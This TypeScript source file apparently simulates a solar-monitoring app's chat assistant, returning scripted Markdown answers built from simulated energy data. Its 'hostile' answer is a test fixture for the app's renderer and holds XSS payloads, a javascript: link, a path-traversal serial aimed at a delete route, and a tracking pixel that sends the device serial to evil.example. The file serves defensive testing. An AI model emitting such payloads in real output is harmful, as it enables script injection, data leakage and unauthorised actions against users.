import { alarmCodes, alarmsOf } from '../alarms';
import type { Simulator } from '../simulator';
import { type Site, type SiteDevice, serial } from '../sites';
import { dayStart, type Energy, energyOf, energyToday, flowAt, wallClock } from '../world';

/** What the scripted assistant can be asked. Any question with the topic's word in it gets the same answer. */
export const QUESTIONS = {
  today: 'How is my station doing today?',
  table: 'Show the last week as a table',
  chart: 'Draw a chart of my power',
  code: 'Give me the code to work out my savings',
  links: 'Which links lead to my devices?',
  hostile: 'Give me a hostile answer',
  long: 'Write a long report',
};

type Scene = { simulator: Simulator; site: Site; now: number };

const STEP = 5 * 60_000;
const DAY = 24 * 3_600_000;
const LONG_ANSWER = 10_000;

const kWh = (amount: number) => `${amount.toFixed(1)} kWh`;
const kW = (watts: number) => Number((watts / 1000).toFixed(2));
const coloured = (color: string, text: string) => `<font color="${color}">${text}</font>`;
const fenced = (language: string, body: string) => `\`\`\`${language}\n${body}\n\`\`\``;
const chartOf = (data: object) => fenced('json', JSON.stringify(data));
const row = (cells: string[]) => `| ${cells.join(' | ')} |`;
const bullets = (items: string[]) => items.map((item) => `- ${item}`).join('\n');
const paragraphs = (...blocks: string[]) => blocks.join('\n\n');

function pageLink(label: string, key: string, params: Record<string, string>) {
  const query = Object.entries(params).map(([name, value]) => `${name}=${encodeURIComponent(value)}`);
  return `[${label}](@page:${key}?${query.join('&')})`;
}

/** The days before today, oldest first. */
function pastDays({ site, now }: Scene, count: number): ({ date: string } & Energy)[] {
  const noon = Date.parse(`${wallClock(site, now).date}T12:00:00Z`);
  return Array.from({ length: count }, (_, index) => {
    const date = new Date(noon - (count - index) * DAY).toISOString().slice(0, 10);
    return { date, ...energyOf(site, date, now) };
  });
}

function today({ site, now }: Scene) {
  const { pv, load, buy, sell } = energyToday(site, now);
  const { soc } = flowAt(site, now);
  const balance = pv >= load ? coloured('#0AB697', 'more than it used') : coloured('orange', 'less than it used');
  return paragraphs(
    `## ${site.name} today`,
    `So far your station has made **${kWh(pv)}**, ${balance}.`,
    bullets([
      `Used: ${kWh(load)}`,
      `Bought: ${kWh(buy)}`,
      `Sold: ${kWh(sell)}`,
      ...(site.batteryWattHours ? [`Battery: ${Math.round(soc)} %`] : []),
    ]),
    '> Run the washing machine *while the sun is high*.',
  );
}

function table(scene: Scene) {
  const days = pastDays(scene, 7);
  const best = days.reduce((most, one) => (one.pv > most.pv ? one : most));
  const rows = days.map(({ date, pv, load, buy, sell }) => row([date, ...[pv, load, buy, sell].map(kWh)]));
  return paragraphs(
    `### The last week at ${scene.site.name}`,
    [row(['Day', 'Made', 'Used', 'Bought', 'Sold']), row([':--', '--:', '--:', '--:', '--:']), ...rows].join('\n'),
    `The best day was ${best.date}, with ${coloured('#0AB697', kWh(best.pv))}.`,
  );
}

function chart(scene: Scene) {
  const { site, now } = scene;
  const start = dayStart(site, now);
  // The app fills a day curve up to midnight by itself.
  const flows = Array.from({ length: Math.floor((now - start) / STEP) + 1 }, (_, index) => flowAt(site, start + index * STEP));
  const days = pastDays(scene, 7);
  const bars = (name: string, field: keyof Energy) => ({ name, unit: 'kWh', values: days.map((one) => Number(one[field].toFixed(1))) });
  const tab = (name: string, datasets: object[]) => ({ name, type: 'bar', xaxisData: days.map(({ date }) => date.slice(5)), datasets });
  return paragraphs(
    `This is the day at ${site.name} so far.`,
    chartOf({
      title: 'Power today',
      sub_title: 'In steps of five minutes',
      interval: 'FIVE_MINUTES',
      date: wallClock(site, now).date,
      datasets: [
        { name: 'Solar', unit: 'kW', color: '#17C2E1', values: flows.map(({ pvWatts }) => kW(pvWatts)) },
        { name: 'Load', unit: 'kW', color: '#9751ED', values: flows.map(({ loadWatts }) => kW(loadWatts)) },
        {
          name: 'Battery',
          unit: '%',
          color: '#F4B986',
          min: 0,
          max: 100,
          lineType: 'dashed',
          values: flows.map(({ soc }) => Math.round(soc)),
        },
      ],
    }),
    'And the week before it:',
    chartOf({
      title: 'Energy of the last week',
      tabs: [tab('House', [bars('Made', 'pv'), bars('Used', 'load')]), tab('Grid', [bars('Bought', 'buy'), bars('Sold', 'sell')])],
    }),
    'Tap an entry of a legend to hide it.',
  );
}

function code({ site, now }: Scene) {
  const { load, buy, sell } = energyToday(site, now);
  const script = [
    '# See https://example.com/tariffs for your own prices',
    `used, bought, sold = ${[load, buy, sell].map((amount) => amount.toFixed(1)).join(', ')}`,
    `saved = (used - bought) * ${site.price.buy} + sold * ${site.price.sell}`,
    `print(f"{saved:.2f} ${site.currency}")`,
  ];
  return paragraphs(
    '1. Save this as `savings.py`.\n2. Run it with `python savings.py`.',
    fenced('python', script.join('\n')),
    '---',
    'Names such as L1_V and L2_V stay as they are, and so does 2 * 3 * 4 = 24.',
  );
}

/** The pages of each kind of device, as label and key. */
const PAGES: Record<SiteDevice['kind'], Record<string, string>> = {
  STORAGE_INVERTER: {
    values: 'inverterDetail',
    'basic settings': 'basicControllOwnner',
    loads: 'loadManagement',
    maintenance: 'maintenance',
    log: 'deviceLog',
  },
  GRID_INVERTER: { values: 'inverterDetail', 'power control': 'powerControllOwnner' },
  CAPTURE_RODS: { values: 'J7PCDetail' },
  SMART_DEVICE_METER: { values: 'smartDeviceDetail', settings: 'smartDeviceParams' },
  SMART_DEVICE_COLLECTOR: { values: 'smartDeviceDetail' },
  CHARGING_STATION: { values: 'chargeDetail', settings: 'chargeAdvanceSetting' },
  BATTERY: { values: 'batteryCabinetDetail' },
  DIESEL_GENERATOR: { values: 'DGDetail', settings: 'dgParams' },
  SMART_LOAD: {},
};

function links({ simulator, site }: Scene) {
  const devices = site.devices.flatMap(({ kind, name, sn, parent, port }) => {
    // What is wired to a port goes by the serial number of its inverter.
    const params = { sn: (port && parent) || sn, name };
    const pages = Object.entries(PAGES[kind]).map(([label, key]) => pageLink(`${name} ${label}`, key, params));
    return pages.length ? [pages.join(', ')] : [];
  });
  const alarm = alarmsOf(simulator).find((one) => one.site === site);
  return paragraphs(
    `### The devices of ${site.name}`,
    bullets(devices),
    alarm ? `The latest alarm: ${pageLink(alarmCodes[alarm.code].name, 'warnDetail', { id: alarm.id })}.` : 'There has been no alarm.',
    'For help see www.example.com/help, write to service@example.com or call +49 30 1234567 or the [hotline](tel:+49 30-7654321).',
  );
}

/** All that an answer must not get through with. Its addresses lead nowhere. */
function hostile({ site }: Scene) {
  const sn = site.devices[0]?.sn ?? '';
  const markup = '<img src="https://evil.example/x.png" onerror="alert(1)">';
  const series = {
    name: markup,
    unit: markup,
    values: [1, { value: 2, symbol: 'image://https://evil.example/point.png' }, 3],
    color: 'url(https://evil.example/colour.png)',
    symbol: 'image://https://evil.example/symbol.png',
    itemStyle: { color: { image: 'https://evil.example/fill.png' } },
    tooltip: { trigger: 'item', formatter: markup },
  };
  return paragraphs(
    bullets([
      pageLink('A path for a serial number', 'inverterDetail', { sn: '../../app/owner/station/delete/7' }),
      pageLink('Somebody else’s inverter', 'maintenance', { sn: serial('1', '0', '999', '30', '3') }),
      pageLink('The installer’s settings', 'basicControllOwnner', { sn, categoryKey: 'gridControll', isShare: 'false', status: 'NORMAL' }),
      pageLink('An unknown page', 'constructor', { sn }),
      '[An action](@action:restart)',
      '[Another app](intent://scan/#Intent;scheme=evil;end)',
      '[A script](javascript:alert(1))',
    ]),
    `![A picture that is not fetched](https://evil.example/pixel.png?sn=${sn})`,
    `<script>alert(1)</script> ${markup} ${coloured('url(x)', 'No such colour')}`,
    chartOf({ title: markup, type: 'bar', xaxisData: [markup, 'b', 'c'], datasets: [series, null, 7] }),
    fenced('json', '{"datasets": [{"name": "cut off", "values": [1, 2'),
    '| Half | a table |\n| --- | --- |\n| one cell',
  );
}

function long(scene: Scene) {
  const days = pastDays(scene, 90).map(({ date, pv, load, buy, sell, charge }) =>
    paragraphs(
      `### ${date}`,
      `The panels made **${kWh(pv)}** and the house used ${kWh(load)}. The battery took in ${kWh(charge)}.`,
      bullets([`Bought: ${kWh(buy)}`, `Sold: ${kWh(sell)}`]),
    ),
  );
  let report = `## ${scene.site.name}, day by day`;
  for (const day of days.reverse()) if (report.length < LONG_ANSWER) report = paragraphs(report, day);
  return paragraphs(report, 'That is the whole report.');
}

/** The first topic whose word stands in the question answers it. */
const TOPICS = { hostile, long, links, code, table, chart, today } satisfies Record<keyof typeof QUESTIONS, (scene: Scene) => string>;

/** The Markdown that the assistant answers with. It is a script, filled from the world's numbers. */
export function answerTo(simulator: Simulator, question: string, stationId: string): string {
  const words = question.toLowerCase().split(/\W+/);
  const write = Object.entries(TOPICS).find(([word]) => words.includes(word))?.[1];
  if (!write) return paragraphs('I am the simulator, and know only a few answers. Ask me one of these:', bullets(Object.values(QUESTIONS)));
  const site = simulator.sites.find(({ id }) => id === stationId);
  return site ? write({ simulator, site, now: simulator.now() }) : 'Please choose a station first.';
}
